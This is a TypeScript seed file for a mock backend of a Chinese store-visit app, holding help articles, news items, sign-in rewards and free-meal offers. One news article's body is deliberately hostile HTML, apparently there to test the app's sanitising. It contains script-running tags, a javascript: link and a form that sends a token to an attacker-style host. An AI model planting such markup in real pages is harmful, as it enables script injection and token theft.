// The help articles, news, daily sign-in task, special-campaign cards and free-meal rows of the
// stand-in. One news article carries hostile HTML, as a careless editor or an intruder might leave it.
import { HOME_NEWS } from '../home/seed'

export interface ArticleSeed {
  ID: string
  ActivityName: string
  /** the help kind the article belongs to (the help page's `type`) */
  kind: string
  WTType: number | string
  Remark: string
}

export const HELP_KIND = '5'
export const NEWS_KIND = '1'
/** The article whose body tries to run script in the app. */
export const HOSTILE_NEWS_ID = '9002'

const answer = (text: string) => `<p>${text}</p>`

/** The bodies of the home tab's news lines, by their id. */
const NEWS_BODIES: Readonly<Record<number, string>> = {
  901: '<p>本周长沙新增<strong>32家</strong>探店活动，覆盖餐饮、丽人与休闲娱乐。</p><p><img src="Annexes/news/changsha.png" alt="本周新增活动"></p><p>活动详情见<a href="https://www.example.com/changsha">长沙专题</a>。</p>',
  902: '<p>达人认证现已支持多个内容平台账号一键绑定，认证结果实时同步。</p>',
  903: '<p>端午假期（三天）期间，活动审核时间调整为每日10:00—18:00。</p>',
}

const TICKER_NEWS: ArticleSeed[] = HOME_NEWS.map((n) => ({
  ID: String(n.ID),
  kind: NEWS_KIND,
  WTType: 2,
  ActivityName: n.ActivityName,
  Remark: NEWS_BODIES[n.ID] ?? '',
}))

export const ARTICLES: readonly ArticleSeed[] = [
  ...TICKER_NEWS,
  { ID: '8001', kind: HELP_KIND, WTType: 0, ActivityName: '如何修改绑定的手机号？', Remark: answer('进入“我的-设置-账号与安全”，按提示验证原手机号后即可更换。') },
  { ID: '8002', kind: HELP_KIND, WTType: 0, ActivityName: '忘记登录密码怎么办？', Remark: answer('在登录页点击“忘记密码？”，通过短信验证码重置密码。') },
  { ID: '8003', kind: HELP_KIND, WTType: '5', ActivityName: '探店活动领取后多久需要到店？', Remark: answer('领取后请在活动规定的天数内预约并到店，超时活动将自动失效。') },
  { ID: '8004', kind: HELP_KIND, WTType: 5, ActivityName: '到店后商家不认可核销码，应该如何处理？这种情况下平台会怎样帮助达人维护权益', Remark: answer('请先联系商家客服，仍无法解决时在活动详情页发起投诉，平台会在24小时内介入。') },
  { ID: '8005', kind: HELP_KIND, WTType: 8, ActivityName: '消息通知收不到怎么办？', Remark: answer('请在手机设置中允许Quenzo发送通知，并保持应用后台运行。') },
  { ID: '8006', kind: HELP_KIND, WTType: 3, ActivityName: '旧版积分规则（已下线）', Remark: answer('该规则已停止使用。') },
  {
    ID: HOSTILE_NEWS_ID,
    kind: NEWS_KIND,
    WTType: 2,
    ActivityName: '平台规则更新公告',
    Remark:
      '<p>平台规则已于本月更新，请各位达人仔细阅读。</p>' +
      '<img src=x onerror="window.__pwned = \'img\'">' +
      '<script>window.__pwned = \'script\'</script>' +
      '<p><a href="javascript:window.__pwned=\'link\'">点此查看</a> <a href="https://www.example.com/rules">规则全文</a></p>' +
      '<form action="https://evil.example/steal"><input name="token" value="x"></form>' +
      '<table><tr><td colspan="2" style="position:fixed;inset:0">规则条目</td></tr></table>',
  },
] // prettier-ignore

export const SIGN_IN_TASK_ID = '7001'
export const SIGN_IN_COINS = 10
/** The step a member must take before signing in; the demo member has taken it. */
export const SIGN_IN_STEP = '完善个人资料'
export const MEMBERS_READY_TO_SIGN_IN: readonly number[] = [10001]

export const SIGN_IN_REWARDS = [1, 2, 3, 4, 5, 6, 7].map((Day) => ({
  Day,
  Coin: Day === 7 ? 30 : SIGN_IN_COINS,
}))

export interface FreeMealSeed {
  ID: string
  TaskName: string
  PeopleMin: number
  PeopleMax: number
  Days: number
  Surplus: number
  picture: string
  /** members who have received it */
  receivedBy: readonly number[]
}

const BRANDS = [
  '湘味小厨', '老街米粉', '江边烤鱼', '麓山茶饮', '胡同火锅', '弄堂小笼', '夜市烧烤', '渔家海鲜',
  '川味串串', '桂林米线', '港式茶餐厅', '日式拉面', '韩式炸鸡', '西北面馆', '云南过桥', '潮汕牛肉',
  '东北饺子', '台式卤肉', '泰式咖喱', '意式披萨', '糖水铺子', '粥底火锅', '湘西腊味',
] // prettier-ignore

export const FREE_MEALS: readonly FreeMealSeed[] = BRANDS.map((brand, i) => ({
  ID: String(5001 + i),
  TaskName: `${brand}到店品鉴，好评送五折券`,
  PeopleMin: 1,
  PeopleMax: 2 + (i % 3),
  Days: 5 + (i % 4),
  Surplus: i === 4 ? 0 : 21 - i,
  picture: `Annexes/bawangcan/meal-${5001 + i}.png`,
  receivedBy: i % 5 === 1 ? [10001] : [],
}))
